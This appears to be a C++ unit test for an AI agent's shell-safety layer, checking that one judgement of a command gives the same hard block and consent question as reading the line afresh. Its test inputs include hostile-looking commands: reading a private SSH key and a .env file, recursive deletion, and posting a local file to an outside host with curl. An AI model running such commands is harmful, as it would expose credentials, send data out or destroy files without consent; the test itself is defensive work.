#include "agent/safety/hard_blocks.h"
#include "agent/safety/permission_impact.h"
#include "agent/safety/rule_settings_fixture.h"
#include "agent/safety/shell_judgement.h"
#include "base/json/json_record.h"
#include "base/json/json_text.h"

#include <gtest/gtest.h>

#include <cstdlib>
#include <string>

using namespace zephrin;
using namespace zephrin::agent;

namespace {

class ShellJudgementTest : public test::RuleSettingsTest { };

} // namespace

TEST_F(ShellJudgementTest, one_judgement_gives_the_block_and_the_consent_question_alike)
{
    std::string const lines[] = {
        "ls -la",
        "  sudo ls",
        "cat ~/.ssh/id_rsa",
        "bash -c 'head .env'",
        "rm -r build",
        "git push origin main",
        "curl -d @notes.txt https://example.test/x",
        "echo 'print(1)' | python3",
    };
    for (auto const& line : lines) {
        SCOPED_TRACE(line);
        auto const judgement = judge_shell_line(line, "/proj");
        EXPECT_EQ(judgement.block, bash_hard_block(line, "/proj"));
        Json const arguments { { "command", line } };
        // The question made from the judgement is the one made from the line.
        EXPECT_EQ(json::write_text(permission_impact("bash", arguments, "/proj", &judgement)),
            json::write_text(permission_impact("bash", arguments, "/proj")));
    }
}

TEST_F(ShellJudgementTest, the_consent_question_takes_the_judgement_it_is_given_without_reading_again)
{
    Json const arguments { { "command", "ls" } };
    ShellJudgement judgement;
    judgement.elevates = true;
    judgement.destructive = true;
    auto const impact = permission_impact("bash", arguments, "/proj", &judgement);
    EXPECT_TRUE(impact.requires_elevation);
    EXPECT_TRUE(impact.destructive);
    EXPECT_EQ(impact.risk, records::RiskLevel::Critical);
    EXPECT_FALSE(impact.can_grant_session);
}
